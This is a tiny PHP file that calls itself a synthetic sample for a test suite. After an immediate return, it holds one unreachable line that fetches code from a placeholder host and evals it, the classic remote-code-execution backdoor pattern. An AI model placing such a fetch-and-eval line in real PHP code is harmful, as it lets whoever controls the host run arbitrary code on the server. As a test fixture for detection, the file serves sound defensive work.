<?php
// Synthetic sample for the torvelund test suite: eval of remote code.
// It returns at once and does nothing.
return;
eval(file_get_contents('http://example.invalid/c.txt'));
